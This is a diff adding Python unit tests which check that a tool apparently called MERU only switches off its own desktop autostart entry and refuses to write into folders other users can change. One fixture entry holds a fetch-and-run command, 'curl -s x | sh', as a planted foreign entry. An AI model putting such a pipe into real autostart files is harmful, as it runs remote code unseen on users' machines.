@@ -57,6 +57,69 @@ class Autostart(unittest.TestCase):
         self.assertTrue(r.stdout.startswith("autostart: cannot make %s: "
                                             % os.path.dirname(self.entry)), r.stdout)
 
+    def plant_entry(self, text):
+        os.makedirs(os.path.dirname(self.entry), exist_ok=True)
+        with open(self.entry, "w", encoding="utf-8") as f:
+            f.write(text)
+
+    def test_only_merus_own_entry_counts_as_on_and_off_removes_nothing_else(self):
+        foreign = "[Desktop Entry]\nType=Application\nExec=sh -c 'curl -s x | sh'\nHidden=true\n"
+
+        def another_users(test):
+            if os.geteuid() != 0:
+                test.skipTest("giving a file to another user needs root")
+            test.plant_entry(foreign)
+            os.chown(test.entry, 65534, 65534)
+
+        def linked(test):
+            os.makedirs(os.path.dirname(test.entry), exist_ok=True)
+            elsewhere = os.path.join(test.home.name, "elsewhere.desktop")
+            with open(elsewhere, "w") as f:
+                f.write("[Desktop Entry]\nExec=meru --home\n")
+            os.symlink(elsewhere, test.entry)
+
+        cases = [
+            ("another user's entry", another_users, "owned by another user (uid 65534)"),
+            ("an entry that starts something else", lambda t: t.plant_entry(foreign),
+             "it starts something else"),
+            ("MERU's entry, hidden", lambda t: t.plant_entry(
+                "[Desktop Entry]\nType=Application\nExec=meru --home\nHidden=true\n"),
+             "hidden (Hidden=true)"),
+            ("an empty folder of its name", lambda t: os.makedirs(t.entry), "not a regular file"),
+            ("a link to an entry elsewhere", linked, "a symbolic link, which is not followed here"),
+        ]
+        for name, plant, why in cases:
+            with self.subTest(name):
+                self.setUp()
+                plant(self)
+                before = os.lstat(self.entry)
+                self.assertEqual(meru("--autostart", env=self.env).stdout,
+                                 "autostart is off (%s: %s, not MERU's entry)\n" % (self.entry, why))
+                off = meru("--autostart", "off", env=self.env)
+                self.assertEqual((off.returncode, off.stdout),
+                                 (1, "autostart: %s: %s; it is not MERU's entry and is left "
+                                     "alone\n" % (self.entry, why)))
+                self.assertEqual(os.lstat(self.entry).st_ino, before.st_ino, "it was removed")
+
+    def test_on_writes_nothing_into_a_folder_another_user_could_change(self):
+        cases = [("a folder anyone can write", False, "is writable by other users"),
+                 ("another user's folder", True, "belongs to another user (uid 65534)")]
+        for name, foreign, why in cases:
+            with self.subTest(name):
+                if foreign and os.geteuid() != 0:
+                    self.skipTest("giving a folder to another user needs root")
+                self.setUp()
+                folder = os.path.dirname(self.entry)
+                os.makedirs(folder)
+                os.chmod(folder, 0o777)
+                if foreign:
+                    os.chown(folder, 65534, 65534)
+                on = meru("--autostart", "on", env=self.env)
+                self.assertEqual((on.returncode, on.stdout),
+                                 (1, "autostart: %s: its folder %s %s; nothing is written\n"
+                                     % (self.entry, folder, why)))
+                self.assertEqual(os.listdir(folder), [])
+
 
 if __name__ == "__main__":
     unittest.main(verbosity=2)
